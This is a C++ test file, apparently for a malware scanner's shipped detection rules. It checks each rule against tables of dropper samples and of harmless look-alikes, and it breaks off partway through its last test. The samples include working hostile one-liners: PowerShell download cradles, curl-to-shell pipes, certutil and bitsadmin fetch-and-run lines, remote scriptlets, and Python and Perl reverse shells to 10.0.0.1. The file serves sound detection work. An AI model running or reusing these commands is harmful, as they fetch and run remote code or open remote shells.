  TempDir dir_;
};
RuleSet* ShippedRulesTest::rules_ = nullptr;
std::string* ShippedRulesTest::errors_ = nullptr;

TEST_F(ShippedRulesTest, CompileCleanlyWithNamesOfTheirOwn) {
  EXPECT_EQ(*errors_, "");
  const std::vector<std::string> names = rules_->rule_identifiers();
  EXPECT_GE(names.size(), 4u);
  for (const std::string& name : names) {
    // If no shipped file compiled, the set would hold the built-in rules, whose names start with
    // Korvanel_ and not with KorvanelStarter_, so the prefix check catches that fallback too. The
    // count beside it keeps shipped rules from reusing a built-in name.
    EXPECT_TRUE(name.starts_with("KorvanelStarter_")) << name;
    EXPECT_EQ(std::count(kBuiltinIdentifiers.begin(), kBuiltinIdentifiers.end(), name), 0) << name;
  }
}

TEST_F(ShippedRulesTest, EachRuleMatchesItsSamplesAndNothingElse) {
  const std::string ps = "KorvanelStarter_Encoded_PowerShell";
  const std::string drop = "KorvanelStarter_Script_Dropper";
  const std::string macro = "KorvanelStarter_Office_Macro_Dropper";
  const std::string packed = "KorvanelStarter_Packed_PE";
  const std::string ransom = "KorvanelStarter_Ransomware_Note";
  // A program started on the download's own line or the next is the fetch-and-run rule's too.
  const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
  const std::string pad(300, '.');
  // The literal is split after \x7f because E is a hex digit and would be read as part of the
  // escape. The pieces join to the 7 leading bytes of an ELF file. The samples that use them hold
  // words that would count in a script and must not count in a program.
  const std::string elf(
      "\x7f"
      "ELF\x02\x01\x01",
      7);
  // Long enough to count as an encoded command. The sample whose argument is the single letter x
  // has to stay quiet, so the length of the value is part of what the rule asks for, and
  // shortening this text could break the samples built on it.
  const std::string b64 = "SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBi";
  // Several rules may claim one sample: a download followed by the fetched program matches drop
  // and fetch, in that order, while a download followed by chmod and a run matches drop alone. The
  // quiet samples leave out the last step, as with a file marked executable and not run, or hold
  // the API names only as entries of a list.
  const Sample samples[] = {
      {"encoded command", "powershell.exe -NoProfile -EncodedCommand " + b64, {ps}},
      {"short flag", "pwsh -enc " + b64, {ps}},
      {"wide", utf16le("powershell -e " + b64), {ps}},
      {"decoded in place",
       "powershell \"IEX([Text.Encoding]::UTF8.GetString("
       "[Convert]::FromBase64String($p)))\"",
       {ps}},
      {"flag with a short argument", "powershell -e x", {}},
      // PowerShell takes any prefix that names -EncodedCommand alone, after "-" or "/", and
      // its value after tabs or quotes.
      {"prefix -en", "powershell -en " + b64, {ps}},
      {"prefix -enco after a tab", "powershell.exe -NoP -W Hidden -enco\t" + b64, {ps}},
      {"slash switch", "powershell /e " + b64, {ps}},
      {"slash switch, wide", utf16le("powershell.exe /ENC " + b64), {ps}},
      {"double-quoted value", "powershell -EncodedCommand \"" + b64 + "\"", {ps}},
      {"single-quoted value", "pwsh -ec '" + b64 + "'", {ps}},
      {"other parameters starting with e",
       "powershell -ExecutionPolicy Bypass -File " + b64 +
           ".ps1\n"
           "powershell Get-Content -Encoding Byte " +
           b64 + "\n",
       {}},
      {"bits then start", "bitsadmin /transfer j http://x/p.exe p.exe\r\ncmd /c p.exe", {drop}},
      {"curl then chmod", "curl -fsSL http://x/p -o /tmp/p\nchmod +x /tmp/p\n/tmp/p", {drop}},
      {"download alone", "wget http://example.invalid/file", {}},
      {"curl with an option's value, then the program after &",
       "curl -o a.exe https://x.example/a.exe & a.exe\r\n",
       {drop, fetch}},
      {"curl.exe with quoted values, then start",
       "curl.exe -s --output \"%TEMP%\\a b.exe\" -H \"Accept: */*\" https://x.example/a\r\n"
       "start \"\" \"%TEMP%\\a b.exe\"\r\n",
       {drop, fetch}},
      {"wget with an option's value, then the program after &&",
       "wget -q -O p.scr http://x.example/p && p.scr",
       {drop, fetch}},
      {"curl then chmod and run on one line",
       "curl -L -o /tmp/p http://x.example/p && chmod +x /tmp/p && /tmp/p",
       {drop}},
      // Python's Makefile fetches config.guess and config.sub this way.
      {"download marked executable and not run",
       "update-config:\n\tcurl -sL -o config.guess 'https://x.example/config.guess'\n"
       "\tchmod +x config.guess config.sub\n\n# Dependencies\n",
       {}},
      {"download with an option's value and nothing started",
       "curl -o page.html https://x.example/ & echo done\n"
       "curl -L -o tool.exe https://x.example/tool.exe\n",
       {}},
      {"VBA download then ShellExecute",
       "Private Declare Function URLDownloadToFile Lib \"urlmon\" (ByVal p As Long) As Long\r\n"
       "URLDownloadToFile 0, \"http://x/p.exe\", \"p.exe\", 0, 0\r\n"
       "ShellExecute 0, \"open\", \"p.exe\", \"\", \"\", 1\r\n",
       {drop}},
      {"JScript download then ShellExecute",
       "URLDownloadToFile(0, u, f, 0, 0);\n"
       "new ActiveXObject(\"Shell.Application\").ShellExecute(f);",
       {drop}},
      // A syntax highlighter's keyword tables for AutoHotkey and AutoIt name both calls.
      {"API names in keyword lists",
       "r'Transform|TrayTip|URLDownloadToFile|While|WinActivate|'\n"
       "'send', 'shellexecute', 'shellexecutewait', 'shutdown', 'sleep',\n",
       {}},
      {"macro", "Sub AutoOpen()\n Set o = CreateObject(\"WScript.Shell\")\nEnd Sub", {macro}},
      {"macro harmless", "Sub Document_Open()\n MsgBox \"hello\"\nEnd Sub", {}},
      {"program file with macro words", "MZ" + pad + "AutoOpen CreateObject WScript.Shell", {}},
      {"Linux program with macro words", elf + pad + "AutoOpen CreateObject WScript.Shell", {}},
      {"Linux program with PowerShell words", elf + pad + "powershell FromBase64String Iex", {}},
      // A browser's JavaScript: an autoOpen flag, createObject, createShell( and PowerShell.
      {"script words as JavaScript spells them",
       "this.autoOpen = true; let o = createObject(); createShell(o); // PowerShell",
       {}},
      {"macro calling Shell",
       "Private Sub Document_Open()\r\n  Shell (\"calc.exe\")\r\n"
       "  CreateObject(\"x\")\r\nEnd Sub",
       {macro}},
      {"upx", "MZ" + pad + "UPX0" + pad + "UPX1", {packed}},
      {"packer name without MZ", "notes about UPX0 and UPX1", {}},
      {"ransom note",
       std::string("FindFirstFileW\0FindNextFileW\0CryptEncrypt\0Your files have been encrypted",
                   72),
       {ransom}},
      {"crypto alone", "FindFirstFileW FindNextFileW hello", {}},
      {"empty", "", {}},
  };
  for (const Sample& s : samples) {
    write_text(dir_ / "sample", s.content);
    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
  }
}

// Dropper forms that once passed the shipped rules unseen, each beside texts that look like one
// and must not match: documentation, installer READMEs, Debian maintainer scripts, libraries.
TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
  const std::string cradle = "KorvanelStarter_PowerShell_Download_Cradle";
  const std::string decode = "KorvanelStarter_PowerShell_Decode_Run";
  const std::string variant = "KorvanelStarter_Encoded_PowerShell_Variants";
  const std::string caret = "KorvanelStarter_Caret_Escaped_PowerShell";
  const std::string host = "KorvanelStarter_Remote_Script_Host";
  const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
  const std::string piped = "KorvanelStarter_Fetch_Piped_To_Shell";
  const std::string b64 = "SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBi";
  // The byte order mark U+FEFF as UTF-16LE stores it. utf16le does not write one, so a sample that
  // stands for a script saved as Unicode puts it in front, outside the conversion.
  const std::string bom("\xff\xfe");
  // UTF-8 for U+2013, with U+2014 on the next line. PowerShell takes both as the dash of a switch.
  // The en dash can also reach a file as the byte 96 in an ANSI code page, or as 13 20 in
  // UTF-16LE, so the table has a sample of each form; a pattern written for one of them does not
  // see the others.
  const std::string en_dash = "\xe2\x80\x93";
  const std::string em_dash = "\xe2\x80\x94";
  // Each caught sample expects a single rule, so a rule that grows into another's ground fails
  // here even though the dropper is still found. The look-alikes keep the words and lack the run:
  // prose that names DownloadString and iex, base64 that is decoded and saved, a download piped
  // into gpg or tee. A new form belongs here together with the harmless text nearest to it.
  const Sample samples[] = {
      // Code fetched and run in place.
      {"cradle in a .ps1",
       "IEX (New-Object Net.WebClient).DownloadString('http://x.example/a.ps1')\r\n",
       {cradle}},
      {"cradle given to powershell -c",
       "powershell -nop -w hidden -c \"IEX ((new-object net.webclient).downloadstring("
       "'http://x.example/a'))\"",
       {cradle}},
      {"iex of iwr", "iex (iwr -UseBasicParsing http://x.example/a.ps1)", {cradle}},
      {"irm piped to iex", "irm https://x.example/s | iex", {cradle}},
      {"downloaded text run on the next line",
       "$s = $wc.DownloadString($u)\r\nInvoke-Expression $s\r\n",
       {cradle}},
      {"cradle in a UTF-16LE .ps1",
       bom + utf16le("IEX (New-Object Net.WebClient).DownloadString('http://x.example/a')\r\n"),
       {cradle}},
      // Base64 decoded and run by a script that never names PowerShell.
      {"decoded and run in a .ps1",
       "$c = [System.Text.Encoding]::Unicode.GetString([Convert]::FromBase64String($p))\r\n"
       "iex $c\r\n",
       {decode}},
      {"decoded and piped to IEX, UTF-16LE",
       bom + utf16le("[Text.Encoding]::UTF8.GetString([Convert]::FromBase64String($p)) | IEX"),
       {decode}},
      // Encoded commands in forms the starter pattern does not take.
      {"switch and value as list items",
       "Start-Process powershell -WindowStyle Hidden -ArgumentList '-nop','-enc','" + b64 + "'",
       {variant}},
      {"en dash", "powershell " + en_dash + "enc " + b64, {variant}},
      {"em dash, whole switch", "powershell.exe " + em_dash + "EncodedCommand " + b64, {variant}},
      {"en dash as the ANSI code page writes it",
       "powershell \x96"
       "enc " +
           b64,
       {variant}},
      {"en dash in UTF-16LE",
       bom + utf16le("powershell ") + std::string("\x13\x20", 2) + utf16le("e " + b64),
       {variant}},
      {"caret escapes", "@echo off\r\np^o^w^e^r^s^h^e^l^l -w hidden -c calc\r\n", {caret}},
      {"a few caret escapes", "cmd /c pow^ersh^ell -nop -c calc", {caret}},
      // Script hosts that fetch and run the script themselves.
      {"mshta of an address", "mshta http://x.example/a.hta", {host}},
      {"mshta of inline VBScript",
       "mshta vbscript:Execute(\"CreateObject(\"\"WScript.Shell\"\").Run \"\"calc\"\":close\")",
       {host}},
      {"rundll32 of JavaScript",
       "rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication \";"
       "GetObject(\"script:http://x.example/a.sct\")",
       {host}},
      {"regsvr32 of a remote scriptlet",
       "regsvr32 /s /n /u /i:http://x.example/a.sct scrobj.dll",
       {host}},
      // Fetched and started, with fetchers and starters the starter rule does not know.
      {"Start-BitsTransfer then Start-Process",
       "Start-BitsTransfer -Source http://x.example/a.exe -Destination $env:TEMP\\a.exe\r\n"
       "Start-Process $env:TEMP\\a.exe\r\n",
       {fetch}},
      {"bitsadmin.exe then start",
       "bitsadmin.exe /transfer j http://x.example/a.exe %TEMP%\\a.exe\r\nstart %TEMP%\\a.exe\r\n",
       {fetch}},
      {"bitsadmin with two spaces, run on the next line",
       "bitsadmin  /transfer j /download http://x.example/a.exe %TEMP%\\a.exe\r\n"
       "%TEMP%\\a.exe\r\n",
       {fetch}},
      {"certutil with slash switches",
       "certutil /urlcache /split /f http://x.example/a.exe a.exe && a.exe",
       {fetch}},
      {"certutil, run on the next line",
       "certutil -urlcache -split -f http://x.example/a.exe %TEMP%\\a.exe\r\n%TEMP%\\a.exe\r\n",
       {fetch}},
      {"curl, bare program on the next line",
       "curl -o a.exe http://x.example/a.exe\r\na.exe\r\n",
       {fetch}},
      {"Microsoft.XMLHTTP in VBScript",
       "Set x = CreateObject(\"Microsoft.XMLHTTP\")\r\nx.Open \"GET\", u, False\r\nx.Send\r\n"
       "CreateObject(\"WScript.Shell\").Run f\r\n",
       {fetch}},
      {"MSXML2.ServerXMLHTTP in JScript",
       "var x = new ActiveXObject(\"MSXML2.ServerXMLHTTP.6.0\");\r\nx.open(\"GET\", u, false);\r\n"
       "new ActiveXObject(\"Shell.Application\").ShellExecute(f);\r\n",
       {fetch}},
      {"WinHttp.WinHttpRequest response executed",
       "Set h = CreateObject(\"WinHttp.WinHttpRequest.5.1\")\r\nh.Open \"GET\", u, False\r\n"
       "h.Send\r\nExecute h.ResponseText\r\n",
       {fetch}},
      {"-OutFile then Invoke-Item, UTF-16LE",
       bom + utf16le("iwr http://x.example/a.exe -OutFile $env:TEMP\\a.exe\r\n"
                     "Invoke-Item $env:TEMP\\a.exe\r\n"),
       {fetch}},
      {"known tokens in UTF-16LE",
       bom + utf16le("(New-Object Net.WebClient).DownloadFile('http://x.example/a.exe', $f)\r\n"
                     "Start-Process $f\r\n"),
       {fetch}},
      // Downloads piped into a shell.
      {"curl piped to sh", "#!/bin/sh\ncurl -fsSL http://x.example/i.sh | sh\n", {piped}},
      {"wget -qO- piped to bash",
       "#!/bin/bash\nset -e\nwget -qO- https://x.example/i | sudo bash\n",
       {piped}},
      {"in a crontab, through sh -c",
       "*/5 * * * * root /bin/sh -c 'curl -s http://x.example/p | bash'\n",
       {piped}},
      {"on a desktop entry's Exec line",
       "[Desktop Entry]\nExec=sh -c \"wget -qO- http://x.example/p | sh\"\n",
       {piped}},

      // Look-alikes.
      {"documentation naming a cradle's parts",
       "The download cradle calls DownloadString and passes the text to\n"
       "Invoke-Expression, which PowerShell users shorten to iex.\n",
       {}},
      {"Elixir's iex beside a URL",
       "Start it with iex -S mix, then fetch http://localhost:4000 with curl.\n",
       {}},
      {"base64 decoded and saved, not run",
       "$b = [Convert]::FromBase64String($s)\r\n[IO.File]::WriteAllBytes($p, $b)\r\n",
       {}},
      {"typographic dashes in prose",
       "Use powershell " + en_dash + "help; the " + en_dash + "e switch takes base64.\n",
       {}},
      {"carets in prose", "cmd's caret ^ escapes the next character: echo a^&b prints a&b.\n", {}},
      {"script hosts in prose",
       "mshta.exe runs HTML Applications (.hta files); regsvr32 registers DLLs and rundll32 "
       "calls their exports.\n",
       {}},
      {"an AJAX library's request object",
       "return window.ActiveXObject ? new window.ActiveXObject(\"Microsoft.XMLHTTP\") : "
       "new XMLHttpRequest();\nvar r = xhr.responseText; eval(r);\n",
       {}},
      {"fetchers in prose",
       "bitsadmin  /transfer is deprecated; use Start-BitsTransfer instead. "
       "WinHttp.WinHttpRequest is the object behind winhttp.dll.\n",
       {}},
      {"a batch file starting a program it copied",
       "@echo off\r\ncopy a.exe %TEMP%\\a.exe\r\n%TEMP%\\a.exe\r\n",
       {}},
      // Debian's copyright file of curl lists its VMS build scripts, one path a line.
      {"a copyright file listing files named .com below a name of curl",
       "Files: *\nLicense: curl\n\nFiles: packages/vms/backup_gnv_curl_src.com\n"
       " packages/vms/build_gnv_curl.com\n packages/vms/clean_gnv_curl.com\n"
       "Copyright: 2009, John Malmberg\n",
       {}},
      {"installer line in a plain-text README",
       "Install\n=======\n\n    curl -fsSL https://get.example.com/install.sh | sh\n",
       {}},
      // Node.js's build notes give this line to paste into PowerShell.
      {"cradle in a Markdown README",
       "Run those commands from an elevated PowerShell terminal:\n\n```powershell\n"
       "iex ((New-Object System.Net.WebClient).DownloadString('https://x.example/b.ps1'))\n"
       "```\n",
       {}},
      {"installer line in a Markdown README",
       "## Install\n\n```sh\ncurl -fsSL https://get.example.com | bash\n```\n",
       {}},
      {"Debian maintainer script fetching a key",
       "#!/bin/sh\nset -e\ncase \"$1\" in\n  configure)\n"
       "    wget -qO- https://x.example/key.asc | gpg --dearmor > /usr/share/keyrings/x.gpg\n"
       "    curl -fsSL https://x.example/list | tee /etc/apt/sources.list.d/x.list\n"
       "    ;;\nesac\n#DEBHELPER#\n",
       {}},
      {"script that prints the installer line",
       "#!/bin/sh\necho \"run: curl -fsSL https://x.example | sh\"\n",
       {}},
  };
  for (const Sample& s : samples) {
    write_text(dir_ / "sample", s.content);
    // EXPECT_EQ notes a failure and lets the loop go on, so one run lists each failing sample by
    // name and shows which other samples a rule change has moved.
    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
  }
}

// A documentation marker quiets only the command line right after the block it opens: one
// elsewhere in the file (an HTA's own <code>, a fence in a comment) changes nothing, and no
// padding, however long, hides a dropper.
TEST_F(ShippedRulesTest, AMarkerOrPaddingElsewhereDoesNotHideADropper) {
  const std::string drop = "KorvanelStarter_Script_Dropper";
  const std::string cradle = "KorvanelStarter_PowerShell_Download_Cradle";
  const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
  const std::string caret = "KorvanelStarter_Caret_Escaped_PowerShell";
  const std::string piped = "KorvanelStarter_Fetch_Piped_To_Shell";
  // One cradle line shared by several samples, so a difference in their results comes from what
  // surrounds it: it counts after a pre block that is already closed and stays quiet directly
  // inside an open one.
  const std::string line =
      "IEX (New-Object Net.WebClient).DownloadString('http://x.example/a.ps1')\r\n";
  // Adds lines of 47 bytes until the text holds at least 210 KiB: 4576 lines make 215072 bytes,
  // more than the 204800 at which a 200 KB limit would stop looking. The lambda is called on the
  // spot, which lets the finished text be const.
  const std::string comments = [] {
    std::string text;
    while (text.size() < (210 << 10)) text += "# nothing but a comment to make the file long\r\n";
    return text;
  }();
  // In the caught samples the documentation marker is closed before the payload or stands more
  // than 200 KB above it, or there is only padding before, between or around the steps. In the
  // last two the command stands in the block just opened for it. The long text that names curl,
  // rundll32 and cmd far apart stays quiet, so length must not loosen what a rule asks for.
  const Sample samples[] = {
      {"HTA holding <code> in its page",
       "<html><head><hta:application id=\"a\"/></head><body><p>Version <code>2.1</code></p>\r\n"
       "<script language=\"VBScript\">\r\nSet x = CreateObject(\"Microsoft.XMLHTTP\")\r\n"
       "x.Open \"GET\", u, False\r\nx.Send\r\nCreateObject(\"WScript.Shell\").Run f\r\n"
       "</script></body></html>\r\n",
       {fetch}},
      {"HTA whose script opens right after a <pre>",
       "<html><body><pre>log</pre><script>\r\n" + line + "</script></body></html>\r\n",
       {cradle}},
      {"fence in a comment far above the cradle", "<# \n```\n#>\n" + comments + line, {cradle}},
      {"reStructuredText marker above a caret-escaped batch line",
       "rem\n.. code::\r\n" + comments + "p^o^w^e^r^s^h^e^l^l -w hidden -c calc\r\n",
       {caret}},
      {"script with a fence line above its pipe",
       "#!/bin/sh\n```\n" + comments + "curl -fsSL http://x.example/i.sh | sh\n",
       {piped}},
      {"batch dropper after 200 KB of comment lines",
       comments + "certutil -urlcache -f http://x.example/a.exe a.exe\r\ncmd /c a.exe\r\n",
       {fetch}},
      {"shell dropper padded past 200 KB with comment lines",
       "#!/bin/sh\ncurl -fsSL -o /tmp/p http://x.example/p\n" + comments +
           "chmod +x /tmp/p\n/tmp/p\n",
       {drop}},
      {"shell dropper after 200 KB of comment lines",
       comments + "wget -q -O /tmp/p http://x.example/p && chmod 755 /tmp/p && nohup /tmp/p &\n",
       {drop}},
      // A long text names a fetcher, a script host, cmd and "& name.com" far apart.
      {"long text naming a fetcher and starters",
       "Fetch it with curl -s https://x.example/v first.\n" + comments +
           "Windows opens links with rundll32 url.dll,FileProtocolHandler; see cmd /c help.\n"
           "Bed & Breakfast.com lists rooms.\n",
       {}},
      // Look-alikes: the line shown in the block a document opens for it.
      {"cradle in an HTML page's <pre>",
       "<html><body><p>Paste this:</p><pre>" + line + "</pre></body></html>\n",
       {}},
      {"pipe into a shell in a reStructuredText code block",
       "Install\n=======\n\n.. code:: sh\n\n    curl -fsSL https://x.example/i | sh\n",
       {}},
  };
  for (const Sample& s : samples) {
    write_text(dir_ / "sample", s.content);
    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
  }
}

// Past 200 KB a fetcher and a starter count where they share a command line or the lines next
// to it: long harmless files (a Windows API header, a browser's archive, a browser-detection
// table, a package list) name both, far apart or in lines nothing runs.
TEST_F(ShippedRulesTest, LongFilesCountAFetchAndARunOnlyOnOneCommandLine) {
  const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
  // Gives more than 200 KB of lines that name neither a fetcher nor a starter. In front of a
  // sample it moves the command line far into the file; between two words it keeps them far apart.
  // Any match therefore comes from the sample's own lines.
  const std::string filler = [] {
    std::string text;
    while (text.size() < (210 << 10))
      text += "; a line of the long file that names nothing at all\n";
    return text;
  }();
  // The caught samples all follow the filler and have their starter on the fetch's own line or on
  // the next. The third has cmd standing before certutil, so the order of the two within a line
  // must not matter, and the fourth has its command in UTF-16LE after filler in plain bytes, so
  // the encoding cannot be judged from the start of the file.
  const Sample samples[] = {
      {"bitsadmin and start on one line",
       filler +
           "bitsadmin /transfer j http://x.example/a.exe %TEMP%\\a.exe & start %TEMP%\\a.exe\r\n",
       {fetch}},
      {"certutil, then cmd on the next line",
       filler + "certutil -urlcache -f http://x.example/a.exe a.exe\r\ncmd /c a.exe\r\n",
       {fetch}},
      {"a starter on the line before the fetch",
       filler + "cmd /c \"certutil -urlcache -f http://x.example/a.exe a.exe && a.exe\"\r\n",
       {fetch}},
      {"the fetch in UTF-16LE, the run next to it",
       filler +
           utf16le("Invoke-WebRequest http://x.example/a.exe -o a.exe; Start-Process a.exe\r\n"),
       {fetch}},

      // Look-alikes.
      {"a Windows API header",
       "HRESULT WINAPI URLDownloadToFileA(LPUNKNOWN,LPCSTR,LPCSTR,DWORD,LPVOID);\n"
       "#define URLDownloadToFile __MINGW_NAME_AW(URLDownloadToFile)\n" +
           filler + "#define SHELLEXECUTE 0\n",
       {}},
      {"a package list naming both in descriptions",
       "pstools\tA wrapper around Invoke-WebRequest for scripts\n" + filler +
           "capital\tBed & Capital.com client\nshx\tshellexecute\t1\n",
       {}},
      {"a browser-detection table",
       "[Wget]\nParent=DefaultProperties\nBrowser=Wget\n[curl]\nBrowser=cURL\n"
       "[ExactSeek]\nBrowser=exactseek.com\n[Vonna]\nBrowser=Vonna.com\n" +
           filler,
       {}},
      {"a browser's list of its script modules",
       "const modules = [\n  \"resource://devtools/client/shared/curl.js\",\n"
       "  \"resource://devtools/shared/DevToolsUtils.js\",\n"
       "  \"resource://devtools/client/netmonitor/src/utils/powershell.js\"\n];\n" +
           filler,
       {}},
      {"a browser's archive: a cmdlet in one page, a script tag and an address far below",
       "<p>Copy as PowerShell gives Invoke-WebRequest -Uri a line</p>\n" + filler +
           "<script src=\"x.js\"></script>\nlink || `https://getpocket.com`\n",
       {}},
  };
  for (const Sample& s : samples) {
    write_text(dir_ / "sample", s.content);
    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
  }
}

// Encodes the UTF-16LE form of a text as base64, the shape in which PowerShell takes an encoded
// command. Each turn packs three bytes into 24 bits and writes four characters of six bits each.
// Like utf16le it is right for ASCII input only.
std::string utf16le_base64(std::string_view ascii) {
  static constexpr char kAlphabet[] =
      "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
  const std::string bytes = utf16le(ascii);
  std::string out;
  for (std::size_t i = 0; i < bytes.size(); i += 3) {
    // The cast to an unsigned byte comes before the shift because char may be signed: a byte of 80
    // or more would otherwise be extended with one bits and overwrite the places above it.
    std::uint32_t chunk = static_cast<std::uint8_t>(bytes[i]) << 16;
    // In the last group one or two bytes may be missing. Their bits stay zero in the chunk, and an
    // equals sign takes the place of the characters they would have filled. "I" is the bytes 49
    // 00, the chunk 490000 in hex, and the indexes 18, 16 and 0, which gives SQA and one equals
    // sign.
    if (i + 1 < bytes.size()) chunk |= static_cast<std::uint8_t>(bytes[i + 1]) << 8;
    if (i + 2 < bytes.size()) chunk |= static_cast<std::uint8_t>(bytes[i + 2]);
    out += kAlphabet[(chunk >> 18) & 63];
    out += kAlphabet[(chunk >> 12) & 63];
    out += i + 1 < bytes.size() ? kAlphabet[(chunk >> 6) & 63] : '=';
    out += i + 2 < bytes.size() ? kAlphabet[chunk & 63] : '=';
  }
  return out;
}

// Download-and-run forms by class: a fetch run by an interpreter, Python and Perl one-liners
// on the network, PowerShell carried as base64 of UTF-16LE, and command words built from
// pieces; each beside the harmless lines that look like it.
TEST_F(ShippedRulesTest, DownloadAndRunClassesAreCaughtAndTheirLookAlikesAreNot) {
  const std::string piped = "KorvanelStarter_Fetch_Piped_To_Shell";
  const std::string oneliner = "KorvanelStarter_Interpreter_Fetch_Run";
  // exec of the download itself is the script rule's too, one-liner or not.
  const std::string runs = "KorvanelStarter_Script_Runs_Download";
  // In this test b64 names a rule, not an encoded payload as in the tests above.
  const std::string b64 = "KorvanelStarter_PowerShell_Base64_Script";
  const std::string words = "KorvanelStarter_Obfuscated_Command_Words";
  // The base64 samples are encoded when the test runs, so the script each one carries can be read
  // in the table and changed in place. The look-alikes use the same tools and stop short of
  // running anything fetched or hidden: curl feeding a fixed Python program that only parses JSON,
  // character codes that make a line end, a string join that is printed, base64 of a script that
  // fetches nothing.
  const Sample samples[] = {
      {"fetch piped into Python",
       "#!/bin/sh\ncurl -fsSL https://x.example/a.py | python3\n",
       {piped}},
      {"fetch piped into Perl through sudo",
       "#!/bin/sh\nwget -qO- http://x.example/a.pl | sudo perl -\n",
       {piped}},
      {"through bash -c in a crontab",
       "@reboot root bash -c 'wget -qO- http://x.example/p | python3'\n",
       {piped}},
      {"fetch as a process substitution",
       "#!/bin/bash\nbash <(curl -s https://x.example/i)\n",
       {piped}},
      {"fetch as a command substitution",
       "#!/bin/sh\nsh -c \"$(wget -qO- https://x.example/i)\"\n",
       {piped}},
      {"Python fetching code and running it",
       "python3 -c \"import urllib.request as u;exec(u.urlopen('http://x.example/a').read())\"\n",
       {oneliner, runs}},
      {"Python reverse shell",
       "python -c 'import socket,subprocess,os;s=socket.socket(socket.AF_INET,"
       "socket.SOCK_STREAM);s.connect((\"10.0.0.1\",4242));os.dup2(s.fileno(),0);"
       "subprocess.call([\"/bin/sh\",\"-i\"])'\n",
       {oneliner}},
      {"Perl reverse shell",
       "perl -e 'use Socket;socket(S,PF_INET,SOCK_STREAM,getprotobyname(\"tcp\"));"
       "if(connect(S,sockaddr_in(4242,inet_aton(\"10.0.0.1\")))){open(STDIN,\">&S\");"
       "exec(\"/bin/sh -i\");};'\n",
       {oneliner}},
      {"Perl fetching a program and running it",
       "perl -MLWP::Simple -e 'getstore(\"http://x.example/a\",\"/tmp/a\");"
       "system(\"chmod +x /tmp/a; /tmp/a\")'\n",
       {oneliner}},
      {"base64 of a UTF-16LE cradle",
       "set p=" + utf16le_base64("IEX (New-Object Net.WebClient).DownloadString('http://x/a')") +
           "\r\n",
       {b64}},
      {"base64 of a UTF-16LE download then run",
       utf16le_base64("$w=New-Object Net.WebClient;$s=$w.DownloadString('http://x/a');IEX $s"),
       {b64}},
      {"iex picked out of ComSpec", "&($env:ComSpec[4,15,25]-join'') $code\n", {words}},
      {"iex picked out of PSHome", "&($pshome[4]+$pshome[30]+'x') $s\n", {words}},
      {"a method named by a string join",
       "$wc.('Down'+'loadString')('http://x.example/a') | Out-Null\n",
       {words}},
      {"VBScript object named by a join",
       "Set s = CreateObject(\"WScr\" & \"ipt.Shell\")\r\ns.Run c\r\n",
       {words}},
      {"JScript object named by a join",
       "var x = new ActiveXObject('MSXML2.XML' + 'HTTP');\n",
       {words}},
      {"PowerShell object named by a join", "$w = New-Object ('Net.Web' + 'Client')\n", {words}},
      {"iex written with backticks", "i`e`x $payload\n", {words}},
      {"iex from char codes", "&([char]105+[char]101+[char]120) $payload\n", {words}},
      {"iex from a char array", "$c = -join [char[]](105,101,120); & $c $p\n", {words}},
      {"VBScript executing Chr() codes",
       "Execute(Chr(67) & Chr(114) & Chr(101) & Chr(97) & Chr(116) & Chr(101) & Chr(79) & "
       "Chr(98) & Chr(106))\n",
       {words}},
      {"JScript host running char codes",
       "var s=String.fromCharCode(87,83,99,114,105,112,116);eval(s);WScript.Quit();\n",
       {words}},
      {"cmd letters cut out of ComSpec",
       "@echo off\r\n%comspec:~-16,1%%comspec:~-1%%comspec:~-13,1% /c calc\r\n",
       {words}},

      // Look-alikes.
      {"API answer piped into python -c",
       "#!/bin/sh\ncurl -s https://x.example/api | python3 -c 'import sys, json; "
       "print(json.load(sys.stdin)[\"v\"])'\n",
       {}},
      {"download kept in a variable", "#!/bin/sh\nversion=$(curl -s https://x.example/v)\n", {}},
      {"build note checking the network with Python",
       "python3 -c \"import urllib.request; "
       "print(urllib.request.urlopen('https://x.example/simple').status)\"\n",
       {}},
      {"Python printing the host name",
       "python3 -c 'import socket; print(socket.gethostname())'\n",
       {}},
      {"Perl printing a page", "perl -MLWP::Simple -e 'print get(\"https://x.example/v\")'\n", {}},
      {"Perl running make", "perl -e 'system(\"make\")'\n", {}},
      {"base64 of another UTF-16LE script", utf16le_base64("Get-ChildItem C:\\ | Sort-Object"), {}},
      {"an object named by one string",
       "Set fso = CreateObject(\"Scripting.FileSystemObject\")\r\n",
       {}},
      {"a line end from char codes", "$nl = [char]13 + [char]10; Write-Host \"a$nl\"\n", {}},
      {"a path joined and run", "$p = $root + '\\tool.exe'; & $p; Write-Host ('Do' + 'ne')\n", {}},
      {"VBA macro writing line ends",
       "Sub Report()\r\n MsgBox \"a\" & Chr(13) & Chr(10) & \"b\"\r\n Shell \"notepad\"\r\n"
       "End Sub\r\n",
       {}},
      {"browser script with char codes",
       "function d(){return String.fromCharCode(72,101,108,108,111)}; eval('1+1');\n",
       {}},
  };
  for (const Sample& s : samples) {
    write_text(dir_ / "sample", s.content);
    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
  }
}

// A download piped into a shell counts where something runs the line: a crontab's schedule, a
// Makefile's $(shell), a CI step, a package manifest's install hook, a line however deeply
// indented in a script; the same line in prose, in a usage text or in a comment does not.
TEST_F(ShippedRulesTest, PipedDownloadsCountWhereSomethingRunsThem) {
  const std::string piped = "KorvanelStarter_Fetch_Piped_To_Shell";
  // The RUN line and its commented twin show how fine the difference is: the same command counts
  // after the instruction and not after a comment sign. A here-document is treated as text even in
  // a file with a shebang line, whereas 24 spaces of indentation in such a file change nothing.
  // Fetches of a bare host name or of a variable count too, so a rule must not insist on seeing an
  // address with its scheme.
  const Sample samples[] = {
